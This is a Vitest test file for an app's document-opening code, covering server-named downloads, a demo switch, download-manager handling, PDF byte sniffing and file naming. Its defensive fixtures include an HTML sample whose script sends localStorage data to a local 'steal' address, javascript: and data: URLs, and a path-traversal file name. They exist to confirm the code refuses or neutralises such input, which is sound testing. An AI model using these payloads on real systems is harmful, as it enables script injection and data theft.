import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { mountApp, type TestApp } from '@/test/harness'
import { browserDocuments, isPdfBytes } from './documents'
import { BrowserDownloads } from './downloads'
import { platform, usePlatformFakes, type PlatformFakes } from './index'
import { fileNameOf, openServerDocument } from './serverDocument'

let t: TestApp
let fakes: PlatformFakes
const top = () => t.kit.getCurrentPages().at(-1)
const asDevice = (platformName: 'ios' | 'android', brand = 'browser') => {
  const real = t.kit.getSystemInfoSync()
  vi.spyOn(t.kit, 'getSystemInfoSync').mockReturnValue({ ...real, platform: platformName, brand })
}
const PDF = new Blob(['%PDF-1.4\n%\u00e2\u00e3\n1 0 obj'], { type: 'application/pdf' })
const HTML = '<html><script>fetch("http://127.0.0.1:9/steal?t="+localStorage.length)</script></html>'

beforeEach(async () => {
  t = await mountApp()
  fakes = usePlatformFakes()
})
afterEach(() => {
  vi.restoreAllMocks()
  t.unmount()
})

describe('opening a document the server named', () => {
  it('a PDF off iOS goes to the viewer page without a download', async () => {
    asDevice('android')
    await openServerDocument('http://127.0.0.1:8800/files/报价 1.pdf?v=2&x=1', { pdf: true })
    expect(top()).toMatchObject({ route: 'pages/webview/webview', options: { url: 'http://127.0.0.1:8800/files/报价 1.pdf?v=2&x=1', isPDF: '1' } })
    expect(t.transport.requests).toHaveLength(0)
  })

  it.each([
    ['a PDF on iOS', 'ios', 'browser', true],
    ['any other file on the system-opener brand', 'android', 'OPPO', false],
    ['any other file on any phone', 'android', 'browser', false],
  ] as const)('%s is downloaded without token, through the demo switch, and handed to the device', async (_, os, brand, pdf) => {
    asDevice(os, brand)
    t.kit.setStorageSync('isdemo', 1)
    t.transport.on('/files/a%20b.docx', PDF)
    await openServerDocument('http://127.0.0.1:8800/files/a%20b.docx', { pdf })
    const [dl] = t.transport.requests
    expect(dl).toMatchObject({ kind: 'download', url: 'http://127.0.0.1:8801/files/a%20b.docx' })
    expect(dl.header.Authorization).toBeUndefined()
    expect(fakes.documents.opened.map((d) => d.name)).toEqual(['a b.docx'])
    expect(top()?.route).not.toBe('pages/webview/webview')
  })

  it.each(['OPPO', 'Oppo', 'oppo'])('a PDF on %s goes through the download manager under the name given, then the system opener', async (brand) => {
    asDevice('android', brand)
    t.kit.setStorageSync('isdemo', 1)
    await openServerDocument('http://127.0.0.1:8800/files/q.pdf', { pdf: true, saveAs: 'quotation-7.pdf' })
    expect(fakes.downloads.tasks).toEqual([{ url: 'http://127.0.0.1:8801/files/q.pdf', filename: '_downloads/quotation-7.pdf', status: 200 }])
    expect(fakes.downloads.opened).toEqual(['_downloads/quotation-7.pdf'])
    expect(top()?.route).not.toBe('pages/webview/webview')
  })

  it('a download manager task ending other than 200 clears the tasks and rejects, opening nothing', async () => {
    asDevice('android', 'oppo')
    fakes.downloads.status = 404
    await expect(openServerDocument('http://127.0.0.1:8800/files/q.pdf', { pdf: true })).rejects.toThrow()
    expect(fakes.downloads.cleared).toBe(1)
    expect(fakes.downloads.opened).toEqual([])
  })

  it.each([
    ['a download answered 404', 'http://127.0.0.1:8800/files/x.pdf', 1],
    ['an address that is not http(s)', 'javascript:alert(1)', 0],
    ['a data address', 'data:text/html,<script>1</script>', 0],
  ])('%s rejects and opens nothing', async (_, url, requests) => {
    asDevice('ios')
    t.transport.on('/files/x.pdf', 'gone', { status: 404 })
    await expect(openServerDocument(url, { pdf: true })).rejects.toThrow()
    expect(t.transport.requests).toHaveLength(requests)
    expect(fakes.documents.opened).toEqual([])
  })

  it.each([
    ['http://h/a/%E5%90%88%E5%90%8C.pdf?x=1', '合同.pdf'],
    ['http://h/a/..%2F..%2Fetc', '.._.._etc'],
    ['http://h/', 'document'],
  ])('the kept file of %s is named %s', (url, name) => {
    expect(fileNameOf(url)).toBe(name)
  })
})

describe("the browser's download manager", () => {
  it('keeps each file under its own name, and a failed download of a name drops its older file', async () => {
    const downloads = new BrowserDownloads(() => platform.documents)
    t.transport.on('/files/a.pdf', new Blob(['%PDF-a']))
    t.transport.on('/files/b.pdf', new Blob(['%PDF-b']))
    await downloads.download('http://127.0.0.1:8800/files/a.pdf', '_downloads/quotation-1.pdf')
    await downloads.download('http://127.0.0.1:8800/files/b.pdf', '_downloads/quotation-2.pdf')
    await downloads.open('_downloads/quotation-1.pdf')
    await downloads.open('_downloads/quotation-2.pdf')
    expect(await Promise.all(fakes.documents.opened.map((d) => d.blob.text()))).toEqual(['%PDF-a', '%PDF-b'])
    expect(fakes.documents.opened.map((d) => d.name)).toEqual(['quotation-1.pdf', 'quotation-2.pdf'])
    t.transport.on('/files/a.pdf', 'gone', { status: 404 })
    expect((await downloads.download('http://127.0.0.1:8800/files/a.pdf', '_downloads/quotation-1.pdf')).status).toBe(404)
    await expect(downloads.open('_downloads/quotation-1.pdf')).rejects.toThrow()
  })
})

describe("the browser's document viewer", () => {
  it('reads a PDF by its bytes, not by the type the server claimed', async () => {
    expect(await isPdfBytes(new Blob(['%PDF-1.7 ...'], { type: 'text/html' }))).toBe(true)
    expect(await isPdfBytes(new Blob([HTML], { type: 'application/pdf' }))).toBe(false)
  })

  it('a PDF is drawn by the PDF viewer page from an address of its own', async () => {
    platform.documents = browserDocuments
    await browserDocuments.openDocument({ blob: PDF, name: 'a.pdf' })
    expect(top()).toMatchObject({ route: 'pages/webview/webview', options: { isPDF: '1' } })
    expect(top()?.options.url).toMatch(/^blob:/)
  })

  it('HTML that claims to be a PDF is offered as opaque bytes to keep and never shown', async () => {
    const created: Blob[] = []
    vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => (created.push(b as Blob), 'blob:http://localhost/x'))
    const clicks: HTMLAnchorElement[] = []
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      clicks.push(this)
    })
    await browserDocuments.openDocument({ blob: new Blob([HTML], { type: 'application/pdf' }), name: 'r.pdf' })
    expect(created.map((b) => b.type)).toEqual(['application/octet-stream'])
    expect(clicks.map((a) => a.download)).toEqual(['r.pdf'])
    expect(top()?.route).not.toBe('pages/webview/webview')
  })
})
